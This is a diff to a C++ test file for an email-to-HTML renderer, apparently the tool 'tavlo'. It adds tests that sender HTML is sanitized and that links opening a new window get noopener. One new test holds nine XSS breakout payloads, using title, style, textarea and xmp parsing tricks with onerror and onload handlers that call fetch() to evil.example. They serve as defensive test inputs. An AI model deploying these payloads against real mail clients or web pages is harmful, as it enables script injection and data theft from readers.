@@ -2,8 +2,8 @@
 // rendered again by `tavlo html`, `tavlo html --xhtml` and `tavlo mime`: text a sender marks as
 // pass-through HTML stays text, and a link keeps only an address a reader may follow safely (the
 // others keep their text, unlinked, with a warning line). A page the user imports from a file keeps
-// its pass-through HTML. Every output is read by Python's own HTML parser (tests/tools/page_markup.py)
-// as a browser would read it, and its bytes are searched as well. The blank that opens nested inline
+// its pass-through HTML. Every output is read as a browser reads it (tests/tools/page_markup.py: html5lib)
+// and its bytes are searched as well. The blank that opens nested inline
 // elements in a reply's header stays the text's, and hidden text of an Office message stays hidden.
 #include <gtest/gtest.h>
 #include <sys/stat.h>
@@ -368,6 +368,95 @@ TEST_F(ReceivedMarkupCliTest, ThePageOfAMessageRunsNothingOfTheSender) {
     EXPECT_TRUE(Has(lines, "attr\timg\tsrc\tcid:logo@x")) << bytes;
     EXPECT_NE(std::string::npos, bytes.find("p{color:green}")) << bytes;
   }
+}
+
+// The sender's markup inside a title, a textarea, a style sheet or another element whose content a
+// browser reads as text stays text on the page, however its end tag is written (upper case, with
+// attributes, missing): a browser reading the page finds no element, attribute or sheet of the
+// sender's but those the writer chose, and no sheet that holds "<". In every set the part may come in.
+TEST_F(ReceivedMarkupCliTest, TextOnlyElementsStayTextOnThePage) {
+  struct Trick {
+    const char* Name;
+    std::string Html;
+  } tricks[] = {
+      {"title around a style",
+       "<html><head><title><style>p{}</title><img src=\"cid:x\" onerror=\"fetch(`http://evil.example/1`)\"></style>"
+       "</title></head><body><p>Hi</p></body></html>"},
+      {"upper case, no end of the style",
+       "<HTML><HEAD><TITLE><STYLE>p{}</TITLE><IMG SRC=\"cid:x\" ONERROR=\"fetch(`http://evil.example/2`)\"></HEAD>"
+       "<BODY><P>Hi</P></BODY></HTML>"},
+      {"body onload in a title's style",
+       "<title><style></title><body onload=\"fetch(`http://evil.example/3`)\"></style></title><p>Hi</p>"},
+      {"sheet in a title's style",
+       "<title><style></title><link rel=\"stylesheet\" href=\"http://evil.example/4.css\"></style></title><p>Hi</p>"},
+      {"a style's end tag in a sheet's string",
+       "<style>q::before{content:\"</style ><img src=cid:x onerror=fetch(`http://evil.example/5`)>\"}</style><p>Hi</p>"},
+      {"a comment in a sheet",
+       "<style><!-- p{} </style><img src=\"cid:x\" onerror=\"fetch(`http://evil.example/6`)\"> --></style><p>Hi</p>"},
+      {"textarea",
+       "<textarea><style></textarea><img src=\"cid:x\" onerror=\"fetch(`http://evil.example/7`)\"></style>"
+       "</textarea><p>Hi</p>"},
+      {"self-closed title",
+       "<title/><style></title><img src=\"cid:x\" onerror=\"fetch(`http://evil.example/8`)\"></style><p>Hi</p>"},
+      {"xmp", "<xmp><style></xmp><img src=\"cid:x\" onerror=\"fetch(`http://evil.example/9`)\"></style><p>Hi</p>"},
+  };
+  struct Case {
+    std::string Name;
+    std::string Message;
+  };
+  std::vector<Case> cases;
+  for (const Trick& t : tricks) {
+    const std::string& html = t.Html;
+    cases.push_back({std::string(t.Name) + ", utf-8", Message(Leaf("text/html; charset=utf-8", "quoted-printable", html))});
+    if (&t - tricks > 1) continue;  // the first two in each set
+    cases.push_back({std::string(t.Name) + ", utf-7", Message(Leaf("text/html; charset=utf-7", "7bit", Utf7(html)))});
+    cases.push_back({std::string(t.Name) + ", utf-16",
+                     Message(Leaf("text/html; charset=utf-16", "base64", received::Wide(html, 2, true, true)))});
+    cases.push_back({std::string(t.Name) + ", cp037",
+                     Message(Leaf("text/html; charset=ibm037", "base64", Ebcdic("cp037", html)))});
+  }
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.Name);
+    Write("m.eml", c.Message);
+    const testsupport::CommandRunApart page = Tavlo("html m.eml -o m.html");
+    ASSERT_EQ(0, page.Exit) << page.Err;
+    const std::string bytes = Read("m.html");
+    const std::vector<std::string> lines = Markup("--page", "m.html");
+    for (const char* tag : {"tag\tlink", "tag\tscript", "tag\ttextarea", "tag\txmp"})
+      EXPECT_FALSE(Has(lines, tag)) << tag << "\n" << bytes;
+    for (const std::string& l : lines) {
+      if (l.compare(0, 5, "attr\t") == 0) {
+        const std::string name = l.substr(l.find('\t', 5) + 1);
+        EXPECT_NE(0u, name.rfind("on", 0)) << l << "\n" << bytes;
+        EXPECT_EQ(std::string::npos, l.find("evil")) << l << "\n" << bytes;
+      }
+    }
+    EXPECT_NE(std::string::npos, Text(lines).find("Hi")) << bytes;
+    // Every sheet on the page, as a browser ends it, holds no "<".
+    for (size_t at = bytes.find("<style"); at != std::string::npos; at = bytes.find("<style", at + 1)) {
+      const size_t open = bytes.find('>', at);
+      const size_t close = bytes.find("</style", open);
+      ASSERT_NE(std::string::npos, close) << bytes;
+      EXPECT_EQ(std::string::npos, bytes.substr(open + 1, close - open - 1).find('<')) << bytes;
+    }
+  }
+}
+
+// A link that opens a new window keeps its target, and the page it opens gets no hold on this one.
+TEST_F(ReceivedMarkupCliTest, ALinkToANewWindowOpensItApart) {
+  Write("m.eml", Message(Leaf("text/html; charset=utf-8", "7bit",
+                              "<p><a href=\"https://example.com/\" target=\"_blank\" rel=\"opener\">new</a> "
+                              "<a href=\"https://example.com/2\">same</a></p>")));
+  const testsupport::CommandRunApart page = Tavlo("html m.eml -o m.html");
+  ASSERT_EQ(0, page.Exit) << page.Err;
+  const std::string bytes = Read("m.html");
+  EXPECT_NE(std::string::npos,
+            bytes.find("<a href=\"https://example.com/\" target=\"_blank\" rel=\"noopener noreferrer\">new</a> "
+                       "<a href=\"https://example.com/2\">same</a>"))
+      << bytes;
+  const std::vector<std::string> lines = Markup("--page", "m.html");
+  EXPECT_TRUE(Has(lines, "attr\ta\trel\tnoopener noreferrer"));
+  EXPECT_FALSE(Has(lines, "attr\ta\trel\topener"));
 }
 
 // A picture from outside the message refuses the page, whatever set hides its markup from a search of
